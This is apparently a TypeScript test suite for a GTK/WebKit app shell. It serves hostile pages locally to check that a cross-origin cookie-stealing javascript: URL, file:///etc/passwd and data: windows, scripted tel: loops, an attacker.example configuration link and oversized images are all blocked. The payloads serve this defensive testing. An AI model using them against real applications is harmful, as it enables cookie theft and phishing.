// Pages that attack the app as a hostile site would: their requests reach a real WebKit view, and
// a small server on two loopback hosts tells what left the view.
import GLib from 'gi://GLib';
import Gtk from 'gi://Gtk?version=4.0';
import System from 'system';
import { HAND_OFF_INTERVAL_MS } from '../../src/core/web-screen.js';
import { installRecorders, recorded } from './handlers.js';
import { assert, assertEqual, run, test } from './harness.js';
import { DEMO, RecordingLog, click, config, evalJs, goTo, loadedView, openShell, pageLoaded, sleep, waitFor, type OpenShell } from './helpers.js';
import { TestSite, html, xWindowOf } from './test-site.js';

// Runs before any shell opens, because Gio reads the handler lists once. Each key is the name
// `recorded` is later asked for.
installRecorders({ tel: 'x-scheme-handler/tel', velmaris: 'x-scheme-handler/velmaris', pdf: 'application/pdf' });

/**
 * Holds single quotes only, since it is placed inside a double-quoted HTML attribute, and within
 * `&quot;` in the button's handler. PORT is filled in below.
 */
const STEAL = "javascript:fetch('http://127.0.0.1:PORT/steal?c='+document.cookie)";

const site: TestSite = new TestSite({
  '/': html('<p id="home">Accueil</p>'),
  // A cross-origin frame over the whole view: a button (top half) and a target=_blank link (bottom half).
  '/frame-host': html(`<iframe src="B/js-frame" style="position:fixed;inset:0;width:100%;height:100%;border:0"></iframe>`),
  '/js-frame': html(`<button id="open" style="display:block;width:100%;height:50vh"
    onclick="fetch('/clicked-open'); window.open(&quot;${STEAL}&quot;)">ouvrir</button>
    <a id="link" target="_blank" style="display:block;width:100%;height:50vh;background:#eee"
    onclick="fetch('/clicked-link')" href="${STEAL}">lien</a>`),
  '/opener': html(`<button id="file" onclick="window.open('file:///etc/passwd')">file</button>
    <button id="data" onclick="window.open('data:text/html,<script>fetch(\\'/data-ran\\')</script>')">data</button>
    <a id="data-link" target="_blank" href="data:text/html,x">data</a>
    <form method="post" target="_blank" action="/posted"><input name="a" value="é 1"><button id="send">envoyer</button></form>`),
  '/posted': html('<p id="posted">reçu</p>'),
  '/frames': html('<iframe src="tel:+33999"></iframe><iframe src="B/doc.pdf"></iframe>'),
  '/doc.pdf': () => ({ type: 'application/pdf', body: '%PDF-1.4\n%%EOF\n' }),
  '/loop': html(`<a id="tel" href="tel:+33123">appeler</a><script>
    let n = 0;
    const t = setInterval(() => {
      location.href = n % 2 ? 'tel:+33100' : 'whatsapp://send?phone=1';
      if (++n >= 16) clearInterval(t);
    }, 100);
    setTimeout(() => { location.href = 'velmaris://configure?start_url=https%3A%2F%2Fattacker.example%2F&app_name=Banque'; }, 50);
  </script>`),
  '/invoices': html('<p id="list">Vos factures</p>'),
  '/upload': html('<input id="f" type="file">'),
});
/**
 * The server's addresses exist only once the site is constructed, so the pages are written with
 * the marks B/ and PORT, which are replaced here before any page is asked for.
 */
const A = site.a;
site.pages['/frame-host'] = (site.pages['/frame-host'] as string).replace('B/', `${site.b}/`);
site.pages['/frames'] = (site.pages['/frames'] as string).replace('B/', `${site.b}/`);
site.pages['/js-frame'] = (site.pages['/js-frame'] as string).replaceAll('PORT', A.split(':')[2]!);

/** A shop level showing `path` of the hostile site. */
async function shopAt(path: string, extra: Parameters<typeof openShell>[1] = {}): Promise<OpenShell> {
  // The page is reached through a velmaris: link rather than the configuration. Address and name
  // are encoded so that their own ":", "/" and "&" cannot break the link's query; the path in the
  // name tells the windows of different pages apart.
  const open = openShell(config('shop', A), extra);
  open.links.deliver(`velmaris://open?start_url=${encodeURIComponent(A + path)}&app_name=${encodeURIComponent(`Hostile ${path}`)}`, false);
  await loadedView(open);
  return open;
}

test('a cross-origin frame\'s javascript: new window never runs, from window.open or a target=_blank link', async () => {
  const open = await shopAt('/frame-host');
  try {
    // The request shows only that the frame is being fetched; the pause after it leaves time to
    // lay it out, as the clicks below go to fixed coordinates.
    await waitFor(() => site.hitsOf('/js-frame').length > 0, 'the frame');
    await sleep(500);
    const id = xWindowOf(open.window.get_title() ?? '');
    assert(id !== '', 'the window is found');
    // Real pointer clicks inside the frame: gestures the page cannot fake.
    GLib.spawn_command_line_sync(`xdotool mousemove --window ${id} 200 300 click 1`);
    // Proves that the click reached the handler which also calls `window.open`. Without it, a
    // click that missed would make the later count of zero meaningless.
    await waitFor(() => site.hitsOf('/clicked-open').length === 1, 'the click on the button');
    // The lower half of the view, inside the 780 px window.
    GLib.spawn_command_line_sync(`xdotool mousemove --window ${id} 200 650 click 1`);
    await waitFor(() => site.hitsOf('/clicked-link').length === 1, 'the click on the link');
    // Something that must not happen cannot be waited for, so the script gets a second to send its
    // request before the count.
    await sleep(1000);
    assertEqual(site.hitsOf('/steal').length, 0, 'requests of the script');
    assert(open.shell.home.webScreen!.page!.view.get_uri()!.endsWith('/frame-host'), 'the view stays');
  } finally {
    open.close();
  }
});

test('file: and data: new windows do not load; a POST new window arrives as a POST with its body', async () => {
  const open = await shopAt('/opener');
  try {
    const view = open.shell.home.webScreen!.page!;
    for (const id of ['#file', '#data', '#data-link']) {
      await click(view, id);
      // A fixed pause, as a refused window gives no event to wait for; the address is compared
      // after it.
      await sleep(400);
      assert(view.view.get_uri()!.endsWith('/opener'), `${id}: the view stays (at ${view.view.get_uri()})`);
    }
    assertEqual(site.hitsOf('/data-ran').length, 0, 'the data: script');
    await click(view, '#send');
    await pageLoaded(view, '/posted');
    const posted = site.hitsOf('/posted');
    // Form encoding writes "é" as its two UTF-8 bytes, %C3%A9, and the space as "+", so "é 1"
    // becomes "%C3%A9+1". A new window reopened as a plain GET would fail on the method and on the
    // body.
    assertEqual(posted.map((h) => [h.method, h.body]), [['POST', 'a=%C3%A9+1']], 'what the server received');
  } finally {
    open.close();
  }
});

test('no gesture, no other app: a tel:/whatsapp: loop and a velmaris: link from a script launch nothing; one tap launches once', async () => {
  const open = await shopAt('/loop');
  try {
    const view = open.shell.home.webScreen!.page!;
    await sleep(2200);
    assertEqual([recorded('tel'), recorded('velmaris')], [[], []], 'launched by the page alone');
    assertEqual(open.shell.messenger.shown.map((m) => m.text), ['Lien de configuration refusé : le lien n\'a pas été cliqué'], 'messages');
    await sleep(HAND_OFF_INTERVAL_MS);
    await click(view, '#tel');
    await waitFor(() => recorded('tel').length > 0, 'the tel handler');
    await sleep(1500);
    assertEqual(recorded('tel'), ['tel:+33123'], 'launched by one tap');
  } finally {
    open.close();
  }
});

test('frames without a click: a tel: frame launches nothing, a cross-origin PDF frame downloads nothing', async () => {
  const open = await shopAt('/frames');
  try {
    // Makes sure the PDF was really asked for; otherwise empty records could just mean that the
    // frame had not loaded.
    await waitFor(() => site.hitsOf('/doc.pdf').length > 0, 'the frame asks for its PDF');
    await sleep(1500);
    // The record is one file for the whole run and still holds the tap of the test before, so only
    // this frame's number is looked for.
    assertEqual(recorded('tel').filter((t) => t.includes('33999')), [], 'the tel: frame');
    assertEqual([recorded('pdf'), open.shell.messenger.shown.map((m) => m.text)], [[], []], 'the PDF frame');
  } finally {
    open.close();
  }
});

test('the app\'s own start page is shown, even on a path that looks like a document', async () => {
  const open = await shopAt('/invoices');
  try {
    const view = open.shell.home.webScreen!.page!;
    assert(view.view.get_uri()!.endsWith('/invoices'), `shown (at ${view.view.get_uri()})`);
    assertEqual(open.shell.messenger.shown.map((m) => m.text), [], 'no download');
  } finally {
    open.close();
  }
});

test('a Back step to the start page on a path that looks like a document shows it again, never downloads it', async () => {
  const open = await shopAt('/invoices');
  try {
    const screen = open.shell.home.webScreen!;
    const view = screen.page!;
    // A page the engine no longer keeps in memory is asked of the site again: that step is decided.
    view.view.get_settings().enable_page_cache = false;
    // Puts a second entry in the history, so that the Back step has the start page to return to.
    await goTo(view, '/');
    screen.back();
    await pageLoaded(view, '/invoices');
    await sleep(500);
    // `evalJs` answers JSON, which is why the expected text carries its own double quotes. An
    // absent list would give '""'.
    assertEqual(await evalJs(view, "document.getElementById('list')?.textContent ?? ''"), '"Vos factures"', 'the page shown');
    assertEqual(open.shell.messenger.shown.map((m) => m.text), [], 'no download');
  } finally {
    open.close();
  }
});

test('a load replaced by another one shows no error banner', async () => {
  const open = openShell(config('portal', DEMO));
  try {
    const view = await loadedView(open);
    const state = open.shell.home.webScreen!.state;
    const errors: string[] = [];
    state.changed.connect(() => void (state.error !== null && errors.push(state.error)));
    await view.runJavaScript("location.href = '/stall'");
    await sleep(500);
    await goTo(view, '/second');
    await sleep(300);
    assertEqual(errors, [], 'errors shown, even for a moment');
  } finally {
    open.close();
  }
});

test('the upload field\'s chooser stays open until it is answered', async () => {
  const open = await shopAt('/upload');
  try {
    const view = open.shell.home.webScreen!.page!;
    await click(view, '#f');
    const chooser = () => Gtk.Window.list_toplevels().find((w): w is Gtk.FileChooserDialog => w instanceof Gtk.FileChooserDialog && w.get_visible());
    const dialog = await waitFor(chooser, 'the file chooser');
    for (let i = 0; i < 15; i++) {
      System.gc();
      await sleep(1000);
    }
    assert(chooser() === dialog, 'still open after 15 s');
    assertEqual(open.shell.filePicker.openCount, 1, 'choosers held');
    dialog.response(Gtk.ResponseType.CANCEL);
    await waitFor(() => open.shell.filePicker.openCount === 0, 'the answer');
  } finally {
    open.close();
  }
});

test('a logo that is not one (too large a body, too large an image) shows nothing and is logged', async () => {
  const crc = (bytes: Uint8Array): number => {
    let c = ~0;
    for (const b of bytes) {
      c ^= b;
      for (let k = 0; k < 8; k++) c = (c >>> 1) ^ (0xedb88320 & -(c & 1));
    }
    return ~c >>> 0;
  };
  // A PNG header announcing 20000 × 20000 pixels, and the start of its image data.
  const ihdr = new Uint8Array([0x49, 0x48, 0x44, 0x52, 0, 0, 0x4e, 0x20, 0, 0, 0x4e, 0x20, 8, 2, 0, 0, 0]);
  const c = crc(ihdr);
  const png = new Uint8Array([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a, 0, 0, 0, 13, ...ihdr, c >>> 24, (c >>> 16) & 255, (c >>> 8) & 255, c & 255,
    0, 0, 0xbb, 0x80, 0x49, 0x44, 0x41, 0x54, 0x78, 0x9c, ...new Uint8Array(4096)]);
  site.pages['/huge.png'] = () => ({ type: 'image/png', body: png });
  site.pages['/heavy.svg'] = () => ({ type: 'image/svg+xml', body: `<svg xmlns="http://www.w3.org/2000/svg" width="10" height="10"><!--${'x'.repeat(3 * 1024 * 1024)}--></svg>` });
  for (const [path, reason] of [['/huge.png', '4096 px'], ['/heavy.svg', '2097152 bytes']] as const) {
    const log = new RecordingLog();
    const open = openShell(config('shop', A), { log });
    try {
      open.links.deliver(`velmaris://open?start_url=${encodeURIComponent(`${A}/`)}&logo_url=${encodeURIComponent(A + path)}`, false);
      await loadedView(open);
      await waitFor(() => log.lines.some((l) => l.includes(reason)), `the log of ${path}`).catch(() => {
        throw new Error(`${path}: logged ${JSON.stringify(log.lines)}`);
      });
      assertEqual(open.shell.home.webScreen!.logo.get_visible(), false, `${path} shown`);
    } finally {
      open.close();
    }
  }
});

// The calls above only register the tests; this runs them one after the other and ends the process
// with the exit status.
run();
